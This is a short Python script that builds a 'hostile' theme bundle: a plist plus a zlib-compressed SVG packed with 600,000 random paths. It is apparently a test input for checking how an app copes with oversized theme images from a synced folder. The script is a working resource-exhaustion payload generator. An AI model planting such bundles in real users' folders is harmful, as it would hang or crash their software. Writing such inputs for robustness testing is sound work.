#!/usr/bin/env python3
# Writes a theme bundle whose one SVG picture holds PATHS short paths (600,000 by default: about
# 22 MB of SVG text in a zlib file of about 3 MB), the kind a hostile synced folder could carry.
# Usage: hostile_theme_bundle.py BUNDLE_FOLDER [PATHS]
import os
import plistlib
import random
import sys
import zlib

bundle = sys.argv[1]
paths = int(sys.argv[2]) if len(sys.argv) > 2 else 600000
os.makedirs(bundle, exist_ok=True)
with open(os.path.join(bundle, "Hostile.plist"), "wb") as f:
    plistlib.dump([{"ID": "HostileOne", "descender": 6.0, "imageBottom": "huge", "imageSample": "huge"}], f)
rnd = random.Random(7)
parts = ['<svg xmlns="http://www.w3.org/2000/svg" width="40" height="64">']
for _ in range(paths):
    parts.append('<path d="M%d,%d L%d,%d" fill="#fef38b"/>' % (rnd.randrange(40), rnd.randrange(64),
                                                               rnd.randrange(40), rnd.randrange(64)))
parts.append("</svg>")
with open(os.path.join(bundle, "huge.svg"), "wb") as f:
    f.write(zlib.compress("".join(parts).encode(), 9))
